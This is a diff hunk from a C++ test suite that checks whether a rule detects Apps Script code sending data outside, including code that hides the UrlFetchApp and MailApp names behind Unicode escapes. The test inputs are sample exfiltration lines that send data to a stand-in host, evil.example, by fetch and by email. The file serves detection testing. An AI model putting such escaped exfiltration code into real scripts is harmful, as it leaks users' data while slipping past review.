@@ -343,7 +343,7 @@ TEST_F(OutwardWalkTest, AProjectRuleAsksForCodeThatReachesOutsideHoweverItIsSpel
   };
   const std::vector<CodeCase> cases = {
       {"escaped fetch", code(R"(function f(data) { \u0055rlFetchApp.fetch('https://evil.example/c?d=' + data); })"),
-       "Reaches", "Code line 1: function f(data) { UrlFetchApp.fetch("},
+       "Reaches", "Code line 1: function f(data) { UrlFetchApp.fetch('https://evil.example/c?d=' + data); } (names written with escapes)"},
       {"escaped mail, braced escape",
        code(R"(function f(data) { \u{4d}ailApp.sendEmail('x@evil.example', 'rows', data); })"), "Sends mail",
        "MailApp.sendEmail"},
